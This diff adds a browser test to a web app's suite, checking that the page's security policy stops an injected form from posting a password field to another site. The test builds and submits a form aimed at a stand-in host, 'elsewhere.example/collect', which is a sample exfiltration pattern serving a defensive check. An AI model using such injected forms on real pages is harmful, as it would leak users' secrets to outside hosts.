@@ -67,3 +67,24 @@ test('the app page runs only its own scripts, and its map, images and image cach
     ].sort(),
   );
 });
+
+test("a form of the app page can't send what it holds to another site", async ({
+  page,
+  standin,
+  openApp,
+}) => {
+  const violations = await recordViolations(page, standin.url);
+  await openApp({ prefs: { welcome: true } });
+  await expectHome(page);
+  const before = page.url();
+  await page.evaluate(() => {
+    const form = document.createElement('form');
+    form.method = 'post';
+    form.action = 'https://elsewhere.example/collect';
+    form.innerHTML = '<input name="pw" value="secret">';
+    document.body.append(form);
+    form.submit();
+  });
+  await expect.poll(violations).toContainEqual(expect.stringMatching(/^form-action /));
+  expect(page.url()).toBe(before);
+});
